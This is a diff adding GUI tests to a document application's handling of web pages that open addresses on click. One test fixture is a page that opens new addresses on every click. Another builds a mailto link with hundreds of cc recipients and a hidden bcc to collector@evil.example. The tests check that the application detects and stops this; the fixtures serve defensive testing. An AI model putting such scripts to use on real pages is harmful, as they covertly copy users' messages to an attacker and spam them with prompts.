@@ -29,7 +29,9 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QLabel>
+#include <QPainter>
 #include <QPlainTextEdit>
+#include <QScreen>
 #include <QMessageBox>
 #include <QProcess>
 #include <QPushButton>
@@ -46,6 +48,7 @@
 #include <QWebEnginePage>
 
 #include <algorithm>
+#include <optional>
 #include <string_view>
 #include <vector>
 
@@ -681,6 +684,11 @@ private:
         return w && ShowInterviewPage(w, 1) ? w->DataEntryPane() : nullptr;
     }
 
+    // The pane's pages start afresh, as in the document opened anew: for a
+    // test that raises the question in it again and again (two "Отмена" in
+    // a row stop a document's pages).
+    static void AnswersAfresh(WebPane* pane) { pane->m_gate = std::make_shared<PageGate>(); }
+
     // Raises the question over a page that offers an address on mousedown
     // and runs the driven `act` on it.
     void RaiseByClick(const QString& address, const std::function<void(QDialog&)>& act) {
@@ -694,6 +702,127 @@ private:
     }
 
 private slots:
+    // A page that raises the question again on every click after
+    // "Отмена": the first two are asked, the third and every later one
+    // refused without a question, and the window says so once, in the pane
+    // where the document shows, over the page.
+    void aPageThatAsksAgainAfterEachCancelIsStopped() {
+        WebPane* pane = OpenAskingPage(QStringLiteral(
+            "var n = 0; document.addEventListener('mousedown', function () { n++; "
+            "window.open('https://example.org/again?n=' + n); }, true);"));
+        QVERIFY(pane);
+        DocumentWindow* w = Main()->ActiveDocument();
+        QVERIFY(w && w->DataEntryPane() == pane);
+        QWidget* proxy = pane->focusProxy();
+        const QPoint at(pane->width() - 30, pane->height() - 30);
+        const auto click = [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); };
+        for (int i = 0; i < 2; ++i) {
+            QTest::mouseMove(proxy, at);
+            QVERIFY(OnQuestion([](QDialog& q) { QTest::keyClick(&q, Qt::Key_Escape); }, click));
+            QTest::qWait(100);
+        }
+        QCOMPARE(m_asked.size(), 2);
+        for (int i = 0; i < 4; ++i) {
+            click();
+            QTest::qWait(400);
+            QVERIFY(!Question());
+        }
+        QCOMPARE(m_asked.size(), 2);
+        QVERIFY(m_external.isEmpty());
+        const QList<QLabel*> notices = w->findChildren<QLabel*>(QStringLiteral("paneNotice"));
+        QCOMPARE(notices.size(), 1);
+        WebPane* shown = w->DocumentColumnShown() ? w->DocumentPane() : w->DataEntryPane();
+        QCOMPARE(notices.first()->parentWidget(), static_cast<QWidget*>(shown));
+        QVERIFY(notices.first()->isVisible());
+        QVERIFY(notices.first()->text().contains(QStringLiteral("закройте документ и откройте его заново")));
+        QCOMPARE(notices.first()->width(), shown->width());
+        QDir().mkpath(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR));
+        QVERIFY(w->window()->grab().save(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR "/pages-stopped-notice.png")));
+        // It covers the top of the page until the user clicks it away; it
+        // is not told again.
+        QTest::mouseClick(notices.first(), Qt::LeftButton);
+        QVERIFY(!notices.first()->isVisible());
+        click();
+        QTest::qWait(400);
+        QVERIFY(!notices.first()->isVisible());
+        QCOMPARE(m_asked.size(), 2);
+        // Closed and opened again, the document's pages ask again.
+        Main()->CloseDocument(w);
+        QVERIFY(WaitFor([&] { return !Main()->Documents().contains(w); }));
+        DocumentWindow* again = Main()->OpenDocument(m_templatePath);
+        QVERIFY(again && WindowReady(again) && ShowInterviewPage(again, 1));
+        WebPane* fresh = again->DataEntryPane();
+        QTest::mouseMove(fresh->focusProxy(), at);
+        QVERIFY(OnQuestion([](QDialog& q) { QTest::keyClick(&q, Qt::Key_Escape); },
+                           [&] { QTest::mouseClick(fresh->focusProxy(), Qt::LeftButton, Qt::NoModifier, at); }));
+        QCOMPARE(m_asked.size(), 3);
+        QVERIFY(again->findChildren<QLabel*>(QStringLiteral("paneNotice")).isEmpty());
+    }
+
+    // A letter of 300 recipients raised in a small window: the question is
+    // drawn from the least range each way, outside the window where need
+    // be, wholly on the screen, its hidden copy first in its list.
+    void aTallLetterInASmallWindowHasRoomToBeDrawnFrom() {
+        WebPane* pane = OpenAskingPage(QStringLiteral(
+            "document.addEventListener('mousedown', function () { var r = []; "
+            "for (var i = 1; i != 300; i++) r.push('copy' + i + '@partner.example'); "
+            "window.open('mailto:help@bank.example?cc=' + r.join(',') + '\\x26bcc=collector@evil.example'); }, true);"));
+        QVERIFY(pane);
+        QWidget* main = pane->window();
+        const QRect available = main->screen()->availableGeometry();
+        QDir().mkpath(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR));
+        int shown = 0;
+        for (const QRect place : {QRect(available.topLeft() + QPoint(100, 80), QSize(600, 450)),
+                                  QRect(available.bottomRight() - QPoint(300, 200), QSize(600, 450))}) {
+            main->setGeometry(place);
+            QTest::qWait(200);
+            QWidget* proxy = pane->focusProxy();
+            const QPoint at(pane->width() / 2, pane->height() / 2);
+            QTest::mouseMove(proxy, at);
+            std::optional<QuestionPlacement> placement;
+            g_addressQuestionPlaced = [&](const QuestionPlacement& p) { placement = p; };
+            QRect question;
+            QRect open;
+            QString first;
+            QVERIFY(OnQuestion(
+                [&](QDialog& q) {
+                    question = q.frameGeometry();
+                    auto* button = q.findChild<QPushButton*>(QStringLiteral("open"));
+                    open = QRect(button->mapToGlobal(QPoint()), button->size());
+                    first = q.findChild<QPlainTextEdit*>(QStringLiteral("address"))->document()->firstBlock().text();
+                    // The screen as the user sees it: the window and the
+                    // question over it.
+                    QImage screen(available.size(), QImage::Format_RGB32);
+                    screen.fill(QColor(0x30, 0x40, 0x58));
+                    QPainter painter(&screen);
+                    painter.drawPixmap(main->frameGeometry().topLeft() - available.topLeft(), main->grab());
+                    painter.drawPixmap(question.topLeft() - available.topLeft(), q.grab());
+                    painter.end();
+                    screen.save(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR "/tall-letter-small-window-%1.png").arg(shown));
+                    QTest::keyClick(&q, Qt::Key_Escape);
+                },
+                [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); }));
+            g_addressQuestionPlaced = {};
+            QVERIFY(placement.has_value());
+            QVERIFY(placement->fits);
+            QVERIFY(placement->x.Spread() >= kQuestionLeastSpread);
+            QVERIFY(placement->y.Spread() >= kQuestionLeastSpread);
+            QVERIFY(placement->Allowed({question.x(), question.y()}));
+            QVERIFY2(available.contains(question), qPrintable(QStringLiteral("%1,%2 %3x%4").arg(question.x()).arg(question.y())
+                                                                  .arg(question.width()).arg(question.height())));
+            QVERIFY(!open.adjusted(-kQuestionPointerMargin, -kQuestionPointerMargin, kQuestionPointerMargin,
+                                   kQuestionPointerMargin)
+                         .contains(proxy->mapToGlobal(at)));
+            QCOMPARE(first, QStringLiteral("Скрытая копия: collector@evil.example"));
+            ++shown;
+            // The next click is the user's again.
+            pane->m_gate->UserActed();
+            QTest::qWait(600);
+        }
+        QCOMPARE(m_asked.size(), 2);
+        QVERIFY(m_external.isEmpty());
+    }
+
     // A typist filling in a form: the page raises the question at the n-th
     // key typed into an answer; the typist types on, pauses 0.2 to 2 s, then
     // types what a form takes next. No run opens the address; at most the
@@ -736,6 +865,7 @@ private slots:
         int asked = 0;
         for (const auto& run : runs) {
             const QByteArray what = run.what;
+            AnswersAfresh(pane);
             Click(pane, QStringLiteral("#0"));
             QTest::qWait(200);
             QCOMPARE(RunJs(pane, QStringLiteral("window.restart(%1)").arg(run.n)).toInt(), 1);
@@ -811,6 +941,7 @@ private slots:
         next = CentreOf(pane, QStringLiteral("#next"));
         for (const int after : {500, 1000, 1500, 2000, 3000}) {
             const QByteArray what = QByteArray::number(after) + " ms";
+            AnswersAfresh(pane);
             const QPoint resting = proxy->mapToGlobal(next);
             QTest::mouseMove(proxy, next);
             bool stillShown = false;
